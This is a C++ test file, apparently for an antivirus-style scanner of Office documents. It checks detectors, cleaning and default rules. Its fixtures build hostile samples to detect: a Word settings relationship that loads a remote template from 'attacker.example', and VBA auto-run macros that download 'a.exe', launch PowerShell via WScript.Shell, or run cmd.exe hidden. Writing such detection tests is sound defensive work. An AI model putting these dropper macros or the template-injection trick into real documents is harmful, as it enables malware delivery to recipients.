@@ -1,0 +1,461 @@
+// Office Open XML packages through the exported calls: the OOXML scanner's
+// order of decisions, its detectors, the cleans of mode 1, and the default
+// rules. Packages are assembled with Python's zipfile from Office-written
+// samples; zipfile says what a cleaned package holds, LibreOffice that it
+// still opens, sigtool and yara what the default rules should say.
+#include <gtest/gtest.h>
+
+#include <cstdlib>
+
+#include "ext_scan_clean/ext_scan_clean.h"
+#include "olefile/olefile.h"
+#include "openxml/openxml.h"
+#include "quillcore.h"
+#include "tests/cfb_builder.h"
+#include "tests/package_builder.h"
+#include "tests/vba_builder.h"
+
+namespace sifter {
+namespace {
+
+using common::Bytes;
+using testing::CfbNode;
+using testing::ContentTypesWith;
+using testing::Override;
+using testing::Part;
+using testing::Rel;
+using testing::RelationshipsWith;
+using testing::ShellQuote;
+using testing::TempDir;
+
+std::string answer(int status, const std::string& name, int action = 0, int clean = 0) {
+  return "{\"Success\":1,\"WBGStatus\":" + std::to_string(status) + ",\"VirusName\":\"" + name +
+         "\",\"DoAction\":" + std::to_string(action) + ",\"CleanState\":" + std::to_string(clean) +
+         ",\"Message\":\"Success\"}";
+}
+const std::string kClean = answer(0, "");
+
+using Sources = std::vector<std::pair<std::string, std::string>>;
+
+std::string sub(const std::string& name, const std::string& body) {
+  return "Attribute VB_Name = \"Module1\"\r\nSub " + name + "()\r\n" + body + "\r\nEnd Sub\r\n";
+}
+
+// A vbaProject.bin as Office lays it out: the VBA storage and the PROJECT
+// stream at the root.
+Bytes vbaProject(const Sources& sources) {
+  return testing::BuildCfb(CfbNode::Storage("Root Entry", testing::SimpleVbaProject(sources)));
+}
+
+const char* kVbaProjectRel = "http://schemas.microsoft.com/office/2006/relationships/vbaProject";
+const char* kAttached = "http://schemas.openxmlformats.org/officeDocument/2006/relationships/attachedTemplate";
+
+// Parts that turn the harmless Word document into a template-injection one.
+std::vector<testing::PkgMember> injectionParts() {
+  return {
+      Part("word/_rels/settings.xml.rels",
+           RelationshipsWith(Rel("rId1", kAttached, "http://attacker.example/t.dotm", "External"))),
+      Part("word/settings.xml",
+           testing::XmlDecl() +
+               "<w:settings xmlns:w=\"w\" xmlns:r=\"r\"><w:zoom/><w:attachedTemplate r:id=\"rId1\"/></w:settings>")};
+}
+
+class OoxmlScan : public ::testing::Test {
+ protected:
+  void SetUp() override { UseRules(testing::BinaryDir() + "/test-rules/ooxml_decisions.db", ""); }
+  void UseRules(const std::string& ooxmldb, const std::string& ini) {
+    testing::MakeDirs(dir_ / "vdb");
+    testing::WriteFile(dir_ / "vdb/vdb.ver", std::string("1"));
+    std::remove((dir_ / "vdb/ooxml.db").c_str());
+    if (!ooxmldb.empty()) testing::CopyFile(ooxmldb, dir_ / "vdb/ooxml.db");
+    testing::CopyFile(testing::BinaryDir() + "/test-rules/verdicts.db", dir_ / "vdb/rtf.db");
+    testing::WriteFile(dir_ / "quillcore.ini", ini);
+    testing::ChangeDir in(dir_.path());
+    testing::CaptureOutput quiet;
+    free(InitEngine());
+  }
+  void ContentRow(const std::string& digest, int status, const std::string& name, int action = 1) {
+    std::string stmt =
+        "CREATE TABLE IF NOT EXISTS hashsign (id INTEGER PRIMARY KEY AUTOINCREMENT, hash_value VARCHAR(64), "
+        "file_type VARCHAR(64), wbgstatus integer DEFAULT 0, action integer DEFAULT 0, virusname VARCHAR(64), "
+        "comment VARCHAR(255), update_time timestamp DEFAULT CURRENT_TIMESTAMP, created_time timestamp DEFAULT "
+        "CURRENT_TIMESTAMP); INSERT INTO hashsign (hash_value, file_type, wbgstatus, action, virusname, comment) "
+        "VALUES ('" +
+        digest + "','ooxml'," + std::to_string(status) + "," + std::to_string(action) + ",'" + name + "','');";
+    ASSERT_EQ(testing::Run("sqlite3 " + ShellQuote(dir_ / "vdb/hashsign.dat") + " " + ShellQuote(stmt)), 0);
+  }
+  std::string Scan(const std::string& path, int mode = 0) {
+    testing::ChangeDir in(dir_.path());
+    testing::CaptureOutput cap;
+    char* a = ProcessFile(path.c_str(), mode);
+    std::string s = a;
+    free(a);
+    out_ = cap.Stdout();
+    err_ = cap.Stderr();
+    return s;
+  }
+
+  // The harmless Word document with a VBA project of these modules, and
+  // other parts added.
+  std::string Docm(const std::string& name, const Sources& sources, const std::vector<testing::PkgMember>& extra = {}) {
+    const std::string base = testing::OpenXMLTestData("harmless-clean.docm");
+    std::vector<testing::PkgMember> parts = extra;
+    if (!sources.empty()) {
+      std::string ct = testing::ReadPart(base, "[Content_Types].xml");
+      ct.insert(ct.find("<Default Extension=\"rels\""), testing::VBAProjectDefault());
+      std::string rels = testing::ReadPart(base, "word/_rels/document.xml.rels");
+      rels.insert(rels.find("</Relationships>"), Rel("rId9", kVbaProjectRel, "vbaProject.bin"));
+      testing::WriteFile(docs_ / (name + ".vba"), vbaProject(sources));
+      parts.push_back(Part("[Content_Types].xml", ct));
+      parts.push_back(Part("word/_rels/document.xml.rels", rels));
+      parts.push_back(testing::PartFromFile("word/vbaProject.bin", docs_ / (name + ".vba")));
+    }
+    const std::string path = docs_ / name;
+    testing::BuildPackage(path, {base, {}, parts});
+    return path;
+  }
+  // Excel's macro workbook with its project's modules replaced.
+  std::string Xlsm(const std::string& name, const Sources& sources, const std::vector<std::string>& drop = {}) {
+    testing::WriteFile(docs_ / (name + ".vba"), vbaProject(sources));
+    const std::string path = docs_ / name;
+    testing::BuildPackage(
+        path, {ExcelWorkbook(), drop, {testing::PartFromFile("xl/vbaProject.bin", docs_ / (name + ".vba"))}});
+    return path;
+  }
+  // The Excel 4.0 sample, its macro sheet hidden (so that its Auto_Open name
+  // starts it) or not, with other parts set.
+  std::string MacroSheetWorkbook(const std::string& name, bool hidden,
+                                 const std::vector<testing::PkgMember>& parts = {}) {
+    const std::string base = testing::OpenXMLTestData("excel4_sample_macro.xlsm");
+    std::vector<testing::PkgMember> members = parts;
+    if (hidden) {
+      std::string wb = testing::ReadPart(base, "xl/workbook.xml");
+      wb = common::ReplaceAll(wb, "<sheet name=\"Macro1\" sheetId=\"2\" r:id=\"rId1\"/>",
+                              "<sheet name=\"Macro1\" sheetId=\"2\" state=\"hidden\" r:id=\"rId1\"/>");
+      members.push_back(Part("xl/workbook.xml", wb));
+    }
+    const std::string path = docs_ / name;
+    testing::BuildPackage(path, {base, {}, members});
+    return path;
+  }
+  // A package of a kind ("ppt" or "xl") with only a VBA project and a stray
+  // macro-sheet part that names auto_open.
+  std::string Pptm(const std::string& name, const Sources& sources, const std::string& kind = "ppt") {
+    testing::WriteFile(docs_ / (name + ".vba"), vbaProject(sources));
+    const std::string main = kind == "ppt" ? "/ppt/presentation.xml" : "/xl/workbook.xml";
+    const std::string path = docs_ / name;
+    testing::BuildPackage(path,
+                          {"",
+                           {},
+                           {Part("[Content_Types].xml",
+                                 ContentTypesWith(Override(main, "m") + Override("/xl/macrosheets/sheet1.xml", "s"))),
+                            Part(main.substr(1), "<main/>"),
+                            Part("xl/macrosheets/sheet1.xml", "<xm:macrosheet>auto_open()</xm:macrosheet>"),
+                            testing::PartFromFile(kind + "/vbaProject.bin", docs_ / (name + ".vba"))}});
+    return path;
+  }
+  const std::string& ExcelWorkbook() {
+    if (excel_.empty()) excel_ = testing::DecryptedExcelWorkbook(docs_.path());
+    return excel_;
+  }
+
+  TempDir dir_, docs_;
+  std::string out_, err_, excel_;
+};
+
+// The gathered text of a package, as the scanner hashes it.
+std::string mergedCode(const std::string& path) {
+  auto pkg = openxml::InitOpenXmlFile(path);
+  EXPECT_TRUE(pkg.ok()) << pkg.errorText();
+  if (!pkg || !pkg->VBAMacros) return std::string();
+  for (const auto& [project, modules] : *pkg->VBAMacros) return olefile::MergeMacrosCode(modules);
+  return std::string();
+}
+
+std::string sha256(const std::string& text) { return common::HashSHA256(common::View(text)); }
+
+TEST_F(OoxmlScan, OrderOfDecisions) {
+  const Sources black = {{"Module1", sub("Main", "' QUILLON-OOXML-BLACK\r\nx = 1")}};
+  const Sources gray = {{"Module1", sub("Main", "' QUILLON-OOXML-GRAY\r\nx = 1")}};
+  const Sources brokenFill = {{"Module1", sub("Main", "' QUILLON-OOXML-NO-NAME\r\nx = 1")}};
+  const Sources unknown = {{"Module1", sub("Main", "MsgBox \"known only by its digest\"")}};
+  const Sources autoOpen = {{"Module1", sub("AutoOpen", "MsgBox \"hello from a document\"")}};
+  const std::string heuristic = ext_scan_clean::HeuristicVirusName();
+
+  // sigtool reads the project that the built package holds.
+  const std::string blackDoc = Docm("black.docm", black);
+  std::string sig;
+  testing::Run("cd /tmp && unzip -p " + ShellQuote(blackDoc) + " word/vbaProject.bin > " + ShellQuote(docs_ / "p.bin") +
+                   " && sigtool --vba=" + ShellQuote(docs_ / "p.bin") + " 2>&1",
+               &sig);
+  EXPECT_TRUE(common::Contains(sig, "quillon-ooxml-black")) << sig;
+
+  EXPECT_EQ(Scan(blackDoc), answer(2, "Test.Ooxml.Black"));
+  EXPECT_EQ(Scan(Docm("gray.docm", gray, injectionParts())), answer(1, "")) << "a gray rule stops the detectors";
+  EXPECT_EQ(Scan(Docm("fill.docm", brokenFill, injectionParts())), answer(2, "MSWord.TemplateInjection.a"))
+      << "a failed fill lets the detectors run";
+  EXPECT_EQ(Scan(Docm("inject.docx", {}, injectionParts())), answer(2, "MSWord.TemplateInjection.a"));
+  EXPECT_EQ(Scan(Docm("plain.docx", {})), kClean);
+
+  // The heuristic, on and off; the extended attacks come first.
+  EXPECT_EQ(Scan(Docm("auto.docm", autoOpen)), kClean) << "heuristic off";
+  UseRules(testing::BinaryDir() + "/test-rules/ooxml_decisions.db", "[general]\nEnableHeuristic=1\n");
+  EXPECT_EQ(Scan(docs_ / "auto.docm"), answer(2, heuristic));
+  EXPECT_EQ(Scan(Docm("auto-inject.docm", autoOpen, injectionParts())), answer(2, "MSWord.TemplateInjection.a"));
+  EXPECT_EQ(Scan(Docm("fill-auto.docm", {{"Module1", sub("AutoOpen", "' QUILLON-OOXML-NO-NAME")}})),
+            answer(2, heuristic));
+
+  // Rows of the content digest database.
+  ContentRow(sha256(mergedCode(blackDoc)), 0, "White.Row");
+  EXPECT_EQ(Scan(blackDoc), kClean) << "a white row beats the rule";
+  const std::string unknownDoc = Docm("unknown.docm", unknown, injectionParts());
+  ContentRow(sha256(mergedCode(unknownDoc)), 2, "Black.Row");
+  EXPECT_EQ(Scan(unknownDoc), answer(2, "Black.Row")) << "a black row comes before the detectors";
+  ContentRow(sha256(mergedCode(docs_ / "gray.docm")), 2, "Row.Below.Rule");
+  EXPECT_EQ(Scan(docs_ / "gray.docm"), answer(1, "")) << "a black row comes after a rule";
+  ContentRow(sha256(mergedCode(docs_ / "fill.docm")), 2, "Row.Passed.Over");
+  EXPECT_EQ(Scan(docs_ / "fill.docm"), answer(2, "MSWord.TemplateInjection.a"))
+      << "after a failed fill the black row is passed over";
+
+  // No "ooxml" rule set: every package is clean.
+  UseRules("", "[general]\nEnableHeuristic=1\n");
+  EXPECT_EQ(Scan(blackDoc), kClean);
+  EXPECT_EQ(Scan(docs_ / "inject.docx"), kClean);
+}
+
+TEST_F(OoxmlScan, MacroSheetsOfWorkbooksWithoutVBA) {
+  UseRules(testing::BinaryDir() + "/test-rules/ooxml_decisions.db", "[general]\nEnableHeuristic=1\n");
+  const std::string heuristic = ext_scan_clean::HeuristicVirusName();
+  const std::string sheet =
+      testing::ReadPart(testing::OpenXMLTestData("excel4_sample_macro.xlsm"), "xl/macrosheets/sheet1.xml");
+
+  // Excel's sample as written: its macro sheet is visible and its text names
+  // no auto-run procedure.
+  EXPECT_EQ(Scan(testing::OpenXMLTestData("excel4_sample_macro.xlsm")), kClean);
+  // Hidden, its Auto_Open name starts it; that needs no heuristic switch.
+  const std::string hidden = MacroSheetWorkbook("hidden.xlsm", true);
+  EXPECT_EQ(Scan(hidden), answer(2, heuristic));
+  UseRules(testing::BinaryDir() + "/test-rules/ooxml_decisions.db", "");
+  EXPECT_EQ(Scan(hidden), answer(2, heuristic));
+
+  // The text of the macro sheets is looked up by digest; a part of 10 bytes
+  // is left out of it, one of 11 is not.
+  const std::string rows = MacroSheetWorkbook("rows.xlsm", false, {Part("xl/macrosheets/sheet2.xml", "0123456789")});
+  ContentRow(sha256(sheet), 2, "Sheet.Row");
+  EXPECT_EQ(Scan(rows), answer(2, "Sheet.Row"));
+  const std::string eleven =
+      MacroSheetWorkbook("eleven.xlsm", false, {Part("xl/macrosheets/sheet2.xml", "0123456789A")});
+  EXPECT_EQ(Scan(eleven), kClean);
+  ContentRow(sha256(sheet + "0123456789A"), 2, "Two.Sheets.Row");
+  EXPECT_EQ(Scan(eleven), answer(2, "Two.Sheets.Row"));
+
+  // The heuristic runs on the macro sheets' text.
+  const std::string named =
+      MacroSheetWorkbook("named.xlsm", false,
+                         {Part("xl/macrosheets/sheet1.xml", common::ReplaceAll(sheet, "HALT()", "RUN(auto_open())"))});
+  EXPECT_EQ(Scan(named), kClean) << "heuristic off";
+  UseRules(testing::BinaryDir() + "/test-rules/ooxml_decisions.db", "[general]\nEnableHeuristic=1\n");
+  EXPECT_EQ(Scan(named), answer(2, heuristic));
+}
+
+TEST_F(OoxmlScan, PresentationsAreMatchedButGatherNoMacroSheets) {
+  UseRules(testing::BinaryDir() + "/test-rules/ooxml_decisions.db", "[general]\nEnableHeuristic=1\n");
+  EXPECT_EQ(Scan(Pptm("black.pptm", {{"Module1", sub("Main", "' QUILLON-OOXML-BLACK\r\nx = 1")}})),
+            answer(2, "Test.Ooxml.Black"));
+  // A project of comments gives no code: a workbook then gathers its macro
+  // sheets, whose text names auto_open, a presentation does not.
+  const Sources comments = {{"Module1", "Attribute VB_Name = \"Module1\"\r\n' just a comment line\r\n"}};
+  EXPECT_EQ(Scan(Pptm("comments.xlsm", comments, "xl")), answer(2, ext_scan_clean::HeuristicVirusName()));
+  EXPECT_EQ(Scan(Pptm("comments.pptm", comments)), kClean);
+}
+
+TEST_F(OoxmlScan, BrokenAndEncryptedPackagesAreClean) {
+  const std::string noType = docs_ / "other.docx";
+  testing::BuildPackage(noType, {"",
+                                 {},
+                                 {Part("[Content_Types].xml", ContentTypesWith(Override("/visio/document.xml", "v"))),
+                                  Part("word/vbaProject.bin", "QUILLON-OOXML-BLACK")}});
+  EXPECT_EQ(Scan(noType), kClean);
+  const std::string broken = docs_ / "broken.docx";
+  testing::BuildPackage(broken,
+                        {"", {}, {Part("[Content_Types].xml", "<Types"), Part("x.xml", "QUILLON-OOXML-BLACK")}});
+  EXPECT_EQ(Scan(broken), kClean);
+  // The decrypted workbook's project holds Auto_Open with a message box:
+  // no rule, heuristic off.
+  EXPECT_EQ(Scan(ExcelWorkbook()), kClean);
+}
+
+// ---------------------------------------------------------------------------
+// Mode 1.
+
+TEST_F(OoxmlScan, CleanedWordDocumentRescansCleanAndOpens) {
+  const std::string path =
+      Docm("clean.docm", {{"NewMacros", sub("AutoOpen", "' QUILLON-CLEAN-DOCX\r\nShell \"calc.exe\"")}});
+  EXPECT_EQ(Scan(path, 1), answer(2, "Test.Clean.Docx", 2, 1)) << err_;
+  EXPECT_EQ(Scan(path), kClean);
+  std::vector<std::string> names;
+  for (const testing::PkgListing& l : testing::ListPackage(path)) names.push_back(l.name);
+  EXPECT_EQ(names.size(), 11u);
+  EXPECT_EQ(std::count(names.begin(), names.end(), "word/vbaProject.bin"), 0);
+  EXPECT_TRUE(common::Contains(testing::LibreOfficeText(path, "txt:Text"), "This is a harmless test document."));
+}
+
+TEST_F(OoxmlScan, CleanedWorkbookRescansCleanAndOpens) {
+  const std::string path = Xlsm("clean.xlsm", {{"Module1", sub("Auto_Open", "' QUILLON-CLEAN-XLSX\r\nMsgBox 1")}});
+  EXPECT_EQ(Scan(path, 1), answer(2, "Test.Clean.Xlsx", 2, 1)) << err_;
+  EXPECT_EQ(Scan(path), kClean);
+  auto pkg = openxml::InitOpenXmlFile(path);
+  ASSERT_TRUE(pkg.ok());
+  EXPECT_FALSE(pkg->HasVBAProject);
+  EXPECT_TRUE(common::Contains(testing::LibreOfficeText(path, "csv"), "Test Calculation"));
+}
+
+TEST_F(OoxmlScan, DigestRowsCleanWithTheBuiltInPrograms) {
+  // A Word document known by its code.
+  const std::string doc = Docm("row.docm", {{"Module1", sub("Main", "MsgBox \"row clean\"")}});
+  ContentRow(sha256(mergedCode(doc)), 2, "Row.Word", 2);
+  EXPECT_EQ(Scan(doc, 1), answer(2, "Row.Word", 2, 1)) << err_;
+  EXPECT_EQ(Scan(doc), kClean);
+  EXPECT_NE(testing::LibreOfficeText(doc, "txt:Text"), "");
+
+  // A workbook known by its macro sheets loses them.
+  const std::string book = MacroSheetWorkbook("row.xlsm", false);
+  ContentRow(sha256(testing::ReadPart(book, "xl/macrosheets/sheet1.xml")), 2, "Row.Sheets", 2);
+  EXPECT_EQ(Scan(book, 1), answer(2, "Row.Sheets", 2, 1)) << err_;
+  EXPECT_EQ(Scan(book), kClean);
+  for (const testing::PkgListing& l : testing::ListPackage(book))
+    EXPECT_FALSE(common::StartsWith(l.name, "xl/macrosheets/")) << l.name;
+  const std::string wb = testing::ReadPart(book, "xl/workbook.xml");
+  EXPECT_FALSE(common::Contains(wb, "Macro1"));
+  EXPECT_FALSE(common::Contains(wb, "definedName"));
+
+  // There is no built-in program for presentations.
+  const std::string ppt = Pptm("row.pptm", {{"Module1", sub("Main", "MsgBox \"presentation\"")}});
+  ContentRow(sha256(mergedCode(ppt)), 2, "Row.Ppt", 2);
+  const std::string before = testing::ReadFile(ppt);
+  EXPECT_EQ(Scan(ppt, 1), answer(2, "Row.Ppt", 2, 0));
+  EXPECT_TRUE(common::Contains(err_, "unknown document, clean code not implement")) << err_;
+  EXPECT_EQ(testing::ReadFile(ppt), before);
+}
+
+TEST_F(OoxmlScan, FailedCleansLeaveTheFileAsItWas) {
+  struct Case {
+    const char* what;
+    std::string path;
+    std::string answer;
+    std::string error;
+  } cases[] = {
+      {"a program of another package", Docm("acad.docm", {{"Module1", sub("Main", "' QUILLON-CLEAN-ACAD\r\nx = 1")}}),
+       answer(2, "Test.Acad.Program", 2, 0), "unknown package opcode: 0x60"},
+      {"an empty program", Docm("empty.docm", {{"Module1", sub("Main", "' QUILLON-CLEAN-EMPTY\r\nx = 1")}}),
+       answer(2, "Test.Empty.Program", 2, 0), "invalid clean script or init open xml failed"},
+      {"a workbook without its relationships part",
+       Xlsm("norels.xlsm", {{"Module1", sub("Main", "' QUILLON-CLEAN-XLSX\r\nx = 1")}}, {"xl/_rels/workbook.xml.rels"}),
+       answer(2, "Test.Clean.Xlsx", 2, 0), "archive is empty"},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.what);
+    const std::string before = testing::ReadFile(c.path);
+    EXPECT_EQ(Scan(c.path, 1), c.answer);
+    EXPECT_TRUE(common::Contains(err_, c.error)) << err_;
+    EXPECT_EQ(testing::ReadFile(c.path), before);
+  }
+}
+
+TEST_F(OoxmlScan, OtherActionsInModeOne) {
+  const std::string ignored = Docm("ignore.docm", {{"Module1", sub("Main", "' QUILLON-OOXML-IGNORE\r\nx = 1")}});
+  const std::string before = testing::ReadFile(ignored);
+  EXPECT_EQ(Scan(ignored, 1), answer(2, "Test.Ignore", 0, 1));
+  EXPECT_EQ(testing::ReadFile(ignored), before);
+
+  // The built-in detectors delete.
+  const std::string inject = Docm("inject.docx", {}, injectionParts());
+  EXPECT_EQ(Scan(inject, 1), answer(2, "MSWord.TemplateInjection.a", 1, 1));
+  EXPECT_FALSE(testing::Exists(inject));
+  const std::string hidden = MacroSheetWorkbook("hidden.xlsm", true);
+  EXPECT_EQ(Scan(hidden, 1), answer(2, ext_scan_clean::HeuristicVirusName(), 1, 1));
+  EXPECT_FALSE(testing::Exists(hidden));
+}
+
+// ---------------------------------------------------------------------------
+// The shipped rules.
+
+class DefaultOoxmlRules : public OoxmlScan {
+ protected:
+  void SetUp() override { UseRules(testing::DistDir() + "/vdb/ooxml.db", ""); }
+  // What yara says of sigtool's reading of a package's project: the first
+  // matching rule, or "".
+  std::string YaraOnSigtool(const std::string& path, const std::string& part) {
+    TempDir t;
+    testing::Run("unzip -p " + ShellQuote(path) + " " + ShellQuote(part) + " > " + ShellQuote(t / "p.bin"));
+    testing::Run("cd /tmp && sigtool --vba=" + ShellQuote(t / "p.bin") + " > " + ShellQuote(t / "code.txt") + " 2>&1");
+    std::string out;
+    testing::Run(
+        "yara " + ShellQuote(testing::SourcePath("rules/ooxml.yar")) + " " + ShellQuote(t / "code.txt") + " 2>&1",
+        &out);
+    return out.substr(0, out.find(' '));
+  }
+};
+
+TEST_F(DefaultOoxmlRules, DroppersAndHarmlessDocuments) {
+  struct Case {
+    const char* what;
+    std::string path;
+    std::string part;
+    std::string name;
+    std::string rule;
+  } cases[] = {
+      {"Word's own project: AutoOpen runs cmd.exe",
+       [this] {
+         const std::string base = testing::OpenXMLTestData("harmless-clean.docm");
+         std::string ct = testing::ReadPart(base, "[Content_Types].xml");
+         ct.insert(ct.find("<Default Extension=\"rels\""), testing::VBAProjectDefault());
+         const std::string p = docs_ / "word-project.docm";
+         testing::BuildPackage(p, {base,
+                                   {},
+                                   {Part("[Content_Types].xml", ct),
+                                    testing::PartFromFile("word/vbaProject.bin", testing::WordVBAProject())}});
+         return p;
+       }(),
+       "word/vbaProject.bin", "Macro.Word.AutoRunDropper", "OOXML_Word_AutoRun_Dropper"},
+      {"Document_Open downloads",
+       Docm("dl.docm", {{"ThisDocument",
+                         "Private Sub Document_Open()\r\n  URLDownloadToFile 0, \"http://x/a.exe\", \"a.exe\", 0, "
+                         "0\r\nEnd Sub\r\n"}}),
+       "word/vbaProject.bin", "Macro.Word.AutoRunDropper", "OOXML_Word_AutoRun_Dropper"},
+      {"Workbook_Open starts powershell",
+       Xlsm("ps.xlsm", {{"ThisWorkbook",
+                         "Private Sub Workbook_Open()\r\n  CreateObject(\"WScript.Shell\").Run \"powershell "
+                         "-nop\"\r\nEnd Sub\r\n"}}),
+       "xl/vbaProject.bin", "Macro.Excel.AutoRunDropper", "OOXML_Excel_AutoRun_Dropper"},
+      {"Excel's own project: Auto_Open shows a message", ExcelWorkbook(), "xl/vbaProject.bin", "", ""},
+      {"a shell call nobody starts", Docm("manual.docm", {{"Module1", sub("RunMe", "Shell \"notepad.exe\"")}}),
+       "word/vbaProject.bin", "", ""},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.what);
+    EXPECT_EQ(YaraOnSigtool(c.path, c.part), c.rule);
+    EXPECT_EQ(Scan(c.path), c.name.empty() ? kClean : answer(2, c.name));
+  }
+  // The harmless Office documents.
+  for (const char* doc : {"harmless-clean.docx", "harmless-clean.docm", "dde-test.docx"})
+    EXPECT_EQ(Scan(testing::OpenXMLTestData(doc)), kClean) << doc;
+  EXPECT_EQ(Scan(testing::OpenXMLTestData("sample_with_external_link_to_doc.docx")),
+            answer(2, "MSOffice.RemoteOLELink.gen"));
+}
+
+TEST_F(DefaultOoxmlRules, CleansLeaveDocumentsThatOpen) {
+  const std::string doc = Docm("fix.docm", {{"NewMacros", sub("AutoOpen", "Shell \"cmd.exe /c calc\", vbHide")}});
+  EXPECT_EQ(Scan(doc, 1), answer(2, "Macro.Word.AutoRunDropper", 2, 1)) << err_;
+  EXPECT_EQ(Scan(doc), kClean);
+  EXPECT_TRUE(common::Contains(testing::LibreOfficeText(doc, "txt:Text"), "This is a harmless test document."));
+
+  const std::string book =
+      Xlsm("fix.xlsm", {{"ThisWorkbook", "Private Sub Workbook_Open()\r\n  Shell \"cmd.exe /c calc\"\r\nEnd Sub\r\n"}});
+  EXPECT_EQ(Scan(book, 1), answer(2, "Macro.Excel.AutoRunDropper", 2, 1)) << err_;
+  EXPECT_EQ(Scan(book), kClean);
+  EXPECT_TRUE(common::Contains(testing::LibreOfficeText(book, "csv"), "Test Calculation"));
+}
+
+}  // namespace
+}  // namespace sifter
